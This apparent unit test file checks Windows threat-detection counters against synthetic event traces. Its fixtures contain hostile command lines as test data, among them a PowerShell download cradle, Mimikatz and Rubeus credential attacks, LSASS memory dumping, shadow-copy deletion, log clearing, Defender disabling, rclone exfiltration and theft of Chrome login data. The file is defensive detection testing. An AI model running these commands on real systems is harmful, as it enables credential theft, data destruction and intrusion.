import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { b12Counters } from '../../../../src/devmode/agent/features_v3/win_detect_b12.ts';
import { b13Counters } from '../../../../src/devmode/agent/features_v3/win_detect_b13.ts';
import type { BehaviorTrace } from '../../../../src/devmode/agent/trace/index.ts';

const SYS = 'C:\\Windows\\System32\\';
const WINLOGON = 'HKLM\\SOFTWARE\\Microsoft\\Windows NT\\CurrentVersion\\Winlogon';
const nonZero = (trace: BehaviorTrace) =>
  Object.fromEntries([...Object.entries(b12Counters(trace)), ...Object.entries(b13Counters(trace))].filter(([, v]) => v !== 0));

const times = <T>(n: number, make: (i: number) => T): T[] => Array.from({ length: n }, (_, i) => make(i));
const proc = (cmdline: string, extra: object = {}) => ({ processes: [{ eid: 1, cmdline, ...extra }] });
const reg = (key: string, image: string, value = '1') => ({ registry: [{ key, value, image }] });
const docDeletes = (files: number, fdel: number): BehaviorTrace => ({
  files: times(files, (i) => ({ op: 'delete', path: `C:\\Users\\u\\Documents\\r${i}.DOCX`, image: 'C:\\x\\wiper.exe' })),
  fdel: times(fdel, () => ({ ext: 'pdf', image: 'C:\\x\\wiper.exe' })),
});
const failedLogons = (n: number): BehaviorTrace => ({ logons: times(n - 1, () => ({ eid: 4625, user_class: 'user' })), processes: [{ eid: 4625, cmdline: 'logon_type_3 status_0xc000006d' }] });
const vault = (n: number): BehaviorTrace => ({ processes: [{ eid: 1, cmdline: 'vaultcmd /listcreds:"Windows Credentials"' }], sec: times(n, () => ({ eid: 5379, subj: 'user' })) });
// A script block of `length` characters that holds 40 spaced pairs.
const spaced = (length: number) => ({ processes: [{ eid: 4104, cmdline: 'i '.repeat(40).padEnd(length, '#') }] });
const base64 = (run: string) => ({ processes: [{ eid: 4104, cmdline: `iex ([Text.Encoding]::UTF8.GetString([Convert]::FromBase64String("${run}")))` }] });
const masq = (ofn: string, img: string, dir_class = 'user') => ({ ofn, img, dir_class });

describe('blocks 12 and 13 count a trace', () => {
  const cases: [string, BehaviorTrace, Record<string, number>][] = [
    ['four account creations', { processes: times(4, () => ({ eid: 4720 })) }, {}],
    ['five account creations, one named only in its command', { processes: [...times(4, () => ({ eid: '4720' })), { eid: 4688, cmdline: 'ACCOUNT_MGMT_EID_4720 x' }] }, { acct_create_burst_b12: 5 }],
    ['nine document deletions across files and fdel', docDeletes(5, 4), {}],
    ['ten document deletions across files and fdel', docDeletes(5, 5), { doc_mass_delete_b12: 10 }],
    ['ten deletions by OneDrive, of spreadsheets in ods, or under Program Files', {
      files: [...times(5, () => ({ op: 'delete', path: 'C:\\Users\\u\\a.doc', image: 'C:\\x\\OneDrive.exe' })), ...times(5, () => ({ op: 'delete', path: 'C:\\Program Files\\x\\Users\\a.doc', image: 'x.exe' }))],
      fdel: times(5, () => ({ ext: 'ods', image: 'x.exe' })),
    }, {}],
    ['five attrib hides', { processes: times(5, (i) => ({ eid: 1, cmdline: `attrib +h +s C:\\x\\${i}` })) }, { attrib_hide_burst_b12: 5 }],
    ['seven failed user logons', failedLogons(7), {}],
    ['eight failed user logons, one a process record', failedLogons(8), { password_spray_b13: 8 }],
    ['a vault listing and four vault events', vault(4), { vault_cred_access_b13: 1 }],
    ['a vault listing and five vault events', vault(5), { vault_cred_access_b13: 6 }],
    ['a sensitive key written by reg.exe', reg('HKLM\\SYSTEM\\CurrentControlSet\\Control\\Lsa\\RunAsPPL', `${SYS}reg.exe`, '0'), { reg_tamper_scripty_b12: 1 }],
    ['the same key written by msiexec.exe', reg('HKLM\\SYSTEM\\CurrentControlSet\\Control\\Lsa\\RunAsPPL', `${SYS}msiexec.exe`, '0'), {}],
    ['an empty AutoAdminLogon written by reg.exe', { registry: [{ key: `${WINLOGON}\\AutoAdminLogon`, value: '(empty)', image: `${SYS}reg.exe` }, { key: `${WINLOGON}\\AutoAdminLogon`, image: `${SYS}reg.exe` }] }, {}],
    ['DefaultPassword by reg add /v', proc(`reg add "${WINLOGON}" /v DefaultPassword /t REG_SZ /d secret /f`), { defaultpassword_reg_add_b13: 1 }],
    ['a sensitive key at the end of a Set-ItemProperty command', proc('Set-ItemProperty -Value 0 -Path HKLM:\\SYSTEM\\CurrentControlSet\\Control\\Lsa\\RunAsPPL'), { reg_tamper_scripty_b12: 1 }],
    ['one PowerShell command naming both logon values', proc(`Set-ItemProperty -Path 'HKLM:\\...\\Winlogon' -Name 'AutoAdminLogon' -Value 1; # DefaultPassword`), { autoadmin_reg_add_b13: 1, defaultpassword_reg_add_b13: 1 }],
    ['a COM server under the machine-wide classes key', reg('HKLM\\SOFTWARE\\Classes\\CLSID\\{0A29FF9E-7F9C-4437-8B11-F424491E3931}\\InprocServer32', `${SYS}reg.exe`), { com_hijack_hkcu_b12: 1 }],
    ['a COM server under the user hive by powershell', reg('HKCU\\Software\\Classes\\CLSID\\{AB12}\\TreatAs', 'powershell.exe'), { com_hijack_hkcu_b12: 1 }],
    ['Defender switched off by command and by policy key', { processes: [{ eid: 1, cmdline: 'Set-MpPreference -DisableRealtimeMonitoring $true' }], registry: [{ key: 'HKLM\\SOFTWARE\\Policies\\Microsoft\\Windows Defender\\DisableAntiSpyware', image: 'reg.exe' }] }, { defender_policy_disable_b12: 2, reg_tamper_scripty_b12: 1 }],
    ['a 400-character script block with 40 spaced pairs', spaced(400), {}],
    ['a 401-character script block with 40 spaced pairs', spaced(401), { ps_char_spaced_obf_b12: 1 }],
    ['a dense base64 run of 400 characters', base64(`${'QUJD'.repeat(99)}QUI9`), { dense_b64_packer_b13: 1 }],
    ['a base64 run of 399 characters', base64(`${'QUJD'.repeat(99)}QU9`), {}],
    ['a run of 400 letters only', base64('Q'.repeat(400)), {}],
    ['a dense run under Ansible', { processes: [{ eid: 1, cmdline: `powershell iex ${'QUJD1'.repeat(90)} # ansible` }] }, {}],
    ['"sekurlsa::pth" in a classic PowerShell event', { psclassic: [{ text: 'Invoke-Mimikatz -Command "sekurlsa::pth /user:x"' }] }, { ptt_ticket_import_b13: 1, pth_seclogo_b13: 1 }],
    ['rclone.exe copying', proc('rclone.exe copy C:\\data remote:x', { path: 'C:\\x\\rclone.exe' }), { exfil_tool_b13: 2 }],
    ['winscp.exe copying', proc('winscp.exe /command "put x"', { path: 'C:\\x\\winscp.exe' }), {}],
    ['aws s3 copying', proc('aws  s3 cp C:\\data s3://b/'), { exfil_tool_b13: 1 }],
    ['a masquerade beside two discovery commands', { imgmeta: [masq('cmd.exe', 'x.exe')], processes: [{ eid: 1, cmdline: 'net view' }, { eid: 4104, cmdline: 'Get-ADComputer -Filter *' }] }, { ad_discovery_ps_b12: 1, masq_ofn_b12: 1, masq_ofn_b13_corroborate: 1, ofn_with_discovery_b13: 1 }],
    ['two masquerades with discovery stay at 1', { imgmeta: [masq('notepad', 'a.exe', 'temp'), masq('svchost.exe', 'b.exe', 'other')], processes: [{ eid: 1, cmdline: 'net  user x' }] }, { masq_ofn_b12: 2, masq_ofn_b13_corroborate: 2, ofn_with_discovery_b13: 1 }],
    ['discovery without a masquerade', { imgmeta: [masq('wmic.exe', 'x.exe')], processes: [{ eid: 1, cmdline: 'net view' }] }, { masq_ofn_b12: 1 }],
    ['benign, same-named and system-folder images', { imgmeta: [masq('git.exe', 'x.exe'), masq('cmd.exe', 'cmd.exe'), masq('cmd', 'cmd.exe'), masq('cmd.exe', 'x.exe', 'system'), { ofn: 'cmd.exe', img: 'x.exe' }] }, {}],
    ['a privileged group added by a user', { acct: [{ priv_group: 'domain admins', eid: 4728, subj: 'user' }] }, { acct_priv_group_b12: 2 }],
    ['risky account flags, SID history', { acct: [{ subj: 'user', uac_flags: ['dont_require_preauth', 'sidhistory'] }, { subj: 'admin', uac_flags: ['sidhistory'] }] }, { acct_uac_risky_b12: 1, acct_sidhistory_b12: 1 }],
    ['group-policy changes', { dirchg: [{ eid: 5137, obj_class: 'groupPolicyContainer', attr: 'versionNumber', flags: ['cse_scripts', 'delegation'] }] }, { gpo_risky_cse_b12: 1, gpo_version_bump_b12: 1, gpo_created_b12: 1, dirchg_delegation_b12: 1 }],
    ['permissions on the domain root and for a user', { dirchg: [{ attr: 'nTSecurityDescriptor', flags: ['domain_root', 'sd_strong_to_broad', 'sd_deny_everyone'] }, { attr: 'ntsecuritydescriptor', flags: ['sd_owner_user', 'keycredential'] }] }, { dacl_domain_abuse_b12: 1, dacl_strong_user_b12: 1, dacl_deny_everyone_b12: 1, dirchg_keycred_b12: 1 }],
    ['a shell from a server application', proc('cmd /c whoami', { path: `${SYS}cmd.exe`, parent: 'C:\\tomcat\\bin\\Tomcat9.exe' }), { server_app_shell_ext_b12: 1 }],
    ['a shell from the switched-off node entry', proc('cmd /c whoami', { path: `${SYS}cmd.exe`, parent: 'C:\\x\\node.exe' }), {}],
    ['wiping and recovery tampering', { processes: [{ eid: 1, cmdline: 'cipher.exe /w:C:\\' }, { eid: 1, cmdline: 'vssadmin.exe Delete Shadows /all /quiet' }, { eid: 1, cmdline: 'bcdedit /set {default} recoveryenabled No' }] }, { cipher_wipe_b12: 1, indicator_removal_b13: 1, recovery_tamper_b12: 2 }],
    ['ransom notes by command, file and deletion', { processes: [{ eid: 1, cmdline: 'notepad C:\\Users\\u\\Desktop\\HOW_TO_DECRYPT.txt' }], files: [{ op: 'write', path: 'C:\\Users\\u\\a.docx.locky' }], fdel: [{ ext: 'locky', dir_class: 'user' }, { ext: 'locky', dir_class: 'system' }] }, { ransom_note_b12: 3 }],
    ['everyone granted full control', proc('icacls C:\\data /grant Everyone:F /T'), { icacls_everyone_b12: 1 }],
    ['domain discovery under a shell and under explorer', { processes: [{ eid: 1, cmdline: 'net user /domain', parent: `${SYS}cmd.exe` }, { eid: 1, cmdline: 'net user /domain', parent: 'C:\\Windows\\explorer.exe' }] }, { ad_discovery_ps_b12: 1, ofn_with_discovery_b13: 0 }],
    ['a long nslookup', { processes: [{ eid: 22, cmdline: `nslookup ${'a'.repeat(172)}` }, { eid: 22, cmdline: `NSLOOKUP ${'a'.repeat(171)}` }] }, { long_dns_exfil_b12: 1 }],
    ['Kerberos tickets', { kerberos: [{ eid: 4769, user: 'user', service: 'krbtgt', enc: '0x12', status: '' }, { eid: 4768, preauth: 0, user: 'user' }, { eid: 4769, service: 'user_svc', enc: '0x17', status: '0x000' }] }, { kerb_golden_ticket_event_b13: 1, asrep_roast_b13: 1, kerberoast_rc4_burst_b13: 1 }],
    ['comsvcs MiniDump and procdump from a shell', { processes: [{ eid: 1, path: `${SYS}rundll32.exe`, cmdline: 'rundll32.exe comsvcs.dll, MiniDump 624 C:\\x.dmp full' }, { eid: 1, path: 'C:\\x\\procdump64.exe', parent: `${SYS}cmd.exe` }, { eid: 1, path: 'C:\\x\\procdump.exe', parent: 'C:\\x\\procexp64.exe' }] }, { cred_dump_tool_b13: 2 }],
    ['a download cradle', proc('powershell -c "IEX (New-Object Net.WebClient).DownloadString(\'http://x\')"'), { script_download_cradle_b13: 1 }],
    ['the PowerShell engine loaded from a user folder', { processes: [{ eid: 7, path: 'C:\\Users\\u\\x.exe', cmdline: 'sysmon_7 C:\\Windows\\assembly\\System.Management.Automation.dll' }, { eid: 7, path: `${SYS}WindowsPowerShell\\v1.0\\powershell.exe`, loaded: 'x', cmdline: 'System.Management.Automation.dll' }] }, { reflective_ps_sma_b13: 1 }],
    ['logs cleared and audit policy removed', { processes: [{ eid: 1, cmdline: 'wevtutil.exe cl Security' }], sec: [{ eid: 4719, subj: 'user', flags: ['success_removed'] }, { eid: 5007, flags: ['tamper_off'] }, { eid: 4661, subj: 'user', obj: 'SAM_DOMAIN' }, { eid: 4622, flags: ['nondefault_ssp'], dir: 'other' }] }, { indicator_removal_b13: 2, audit_policy_cleared_b13: 1, sam_handle_user_b13: 1, nondefault_ssp_b13: 1 }],
    ['pass-the-hash by logon and pass-the-ticket by command', { logons: [{ eid: 4624, logon_type: 9, logon_proc: 'seclogo' }], processes: [{ eid: 1, cmdline: 'Rubeus.exe ptt /ticket:x.kirbi' }] }, { pth_seclogo_b13: 1, ptt_ticket_import_b13: 1 }],
    ['a browser login store read by a command', proc('copy "C:\\Users\\u\\AppData\\Local\\Google\\Chrome\\User Data\\Default\\Login Data" x'), { browser_login_store_b13: 1 }],
  ];
  for (const [note, trace, want] of cases) test(`${note}: ${JSON.stringify(want)}`, () => assert.deepEqual(nonZero(trace), Object.fromEntries(Object.entries(want).filter(([, v]) => v !== 0))));
});
